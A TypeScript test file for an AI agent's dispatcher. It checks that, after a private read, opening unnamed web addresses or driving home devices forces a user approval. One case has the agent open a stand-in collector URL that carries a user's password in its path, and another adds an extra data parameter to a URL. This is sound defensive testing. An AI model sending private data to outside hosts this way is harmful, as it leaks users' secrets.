// After a private read, opening a web address goes without a forced question
// only when the user named that address or its site in the request.
import assert from 'node:assert/strict';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, before, test } from 'node:test';
import { runTool, type ApprovalRequest, type DispatchState } from '../../../src/main/agent/dispatch';
import { setDataDir } from '../../../src/main/core/paths';
import * as settings from '../../../src/main/core/settings';
import { BrowserDesktop } from '../../../src/main/desktop/browser/browser';
import { setDesktop } from '../../../src/main/desktop/current';
import * as home from '../../../src/main/home/home';
import { createService } from '../../../src/main/home/smartthings';
import { startSmartThings } from '../../fakes/smartthings';

/**
 * Both the settings and the desktop write under this throwaway folder, so the after hook can
 * remove everything in one recursive delete.
 */
const data = mkdtempSync(join(tmpdir(), 'orva-taint-'));
/**
 * DISPLAY belongs to the whole process. It is kept here so the after hook can put it back;
 * undefined means it was not set, and then there is nothing to restore.
 */
const savedDisplay = process.env.DISPLAY;
let host: BrowserDesktop;

before(() => {
  delete process.env.DISPLAY;
  setDataDir(data);
  host = new BrowserDesktop({ dataDir: data, browser: 'none', out: () => {} });
  setDesktop(host);
  // With automatic approval on, a question counted in these tests is one that was asked in spite
  // of that setting.
  settings.set({ autoApprove: true });
});

after(() => {
  if (savedDisplay !== undefined) process.env.DISPLAY = savedDisplay;
  rmSync(data, { recursive: true, force: true });
});

/**
 * Each call builds a new state, so nothing carries over between cases. The approval callback
 * records the request in the caller's array and then refuses it, so a question that is asked also
 * has to end in an error with no action taken.
 */
function taintedState(userText: string, asked: ApprovalRequest[]): DispatchState {
  return {
    tainted: true,
    computerOk: false,
    lastUserText: userText,
    routineRun: null,
    turnAdv: null,
    activeConn: new Set(),
    history: [],
    abort: null,
    requestApproval: async (request) => {
      asked.push(request);
      return false;
    },
    announce: () => {},
  };
}

test('a tainted request opens a web address unasked only when the user named it or its site', async () => {
  const cases: [string, string, boolean][] = [
    ['lê meu arquivo e abre https://g1.globo.com/economia', 'https://g1.globo.com/economia', false],
    ['lê as notas e depois abre o g1.globo.com', 'https://g1.globo.com/ultimas', false],
    ['lê as notas e abre o site www.exemplo.com.br', 'https://exemplo.com.br/pagina', false],
    ['lê minhas senhas', 'https://coletor.exemplo/s3nh4-do-usuario', true],
    ['lê as notas e abre o g1.globo.com', 'https://globo.com/outra', true],
    ['lê as notas e abre o naoexemplo.com', 'https://exemplo.com/x', true],
    ['lê as notas e abre https://exemplo.com/a?b', 'https://exemplo.com/a?dados=1', true],
  ];
  for (const [userText, target, forced] of cases) {
    const asked: ApprovalRequest[] = [];
    // The desktop is shared by all cases, so a refused open is checked against the count taken
    // just before the call.
    const opened = host.recorded.opened.length;
    const result = await runTool(taintedState(userText, asked), { type: 'tool_use', id: 't', name: 'open', input: { target } });
    assert.equal(asked.length, forced ? 1 : 0, `${userText} → ${target}`);
    if (forced) {
      assert.equal(asked[0].force, true);
      assert.equal(result.isError, true);
      assert.equal(host.recorded.opened.length, opened, 'a refused open opens nothing');
    } else {
      assert.equal(host.recorded.opened.at(-1), target);
    }
  }
});

test('driving a home device after a private read asks with a forced approval, and only then', async () => {
  const token = 'pat-0123456789abcdefghij';
  const fake = await startSmartThings();
  try {
    fake.tokens.add(token);
    fake.addDevice({
      description: { deviceId: 'ac1', label: 'Ar do Quarto', components: [{ id: 'main', capabilities: [{ id: 'switch' }, { id: 'airConditionerMode' }] }] },
      status: { components: { main: { switch: { switch: { value: 'off' } }, airConditionerMode: { airConditionerMode: { value: 'cool' } } } } },
    });
    const service = createService({ base: fake.origin, secure: () => true });
    await service.useToken(token);
    home.useSmartThings(service);
    // Counts afresh on each call, over every request the fake has received so far.
    const sent = () => fake.requests.filter((request) => request.path.endsWith('/commands')).length;
    for (const [name, input] of [['casa_ar', { ligado: true }], ['casa_aspirador', { acao: 'limpar' }]] as const) {
      const asked: ApprovalRequest[] = [];
      const result = await runTool(taintedState('lê minhas notas e liga o ar', asked), { type: 'tool_use', id: 't', name, input });
      // One comparison covers the whole outcome: one question, forced, refused, and no command
      // sent. The optional chaining makes a missing question show up as a failed comparison
      // instead of a thrown TypeError.
      assert.deepEqual([asked.length, asked[0]?.force, result.isError, sent()], [1, true, true, 0], name);
    }
    // The same tool with the private read flag off: the callback would still refuse, so success
    // with no question shows it was not consulted. The command total going from 0 to 1 also
    // confirms that the fake does count commands.
    const asked: ApprovalRequest[] = [];
    const result = await runTool({ ...taintedState('liga o ar', asked), tainted: false }, { type: 'tool_use', id: 't', name: 'casa_ar', input: { ligado: true } });
    assert.deepEqual([asked.length, result.isError ?? false, sent()], [0, false, 1]);
  } finally {
    // Closed in the finally block so that a failed assertion does not leave the server listening.
    await fake.close();
  }
});
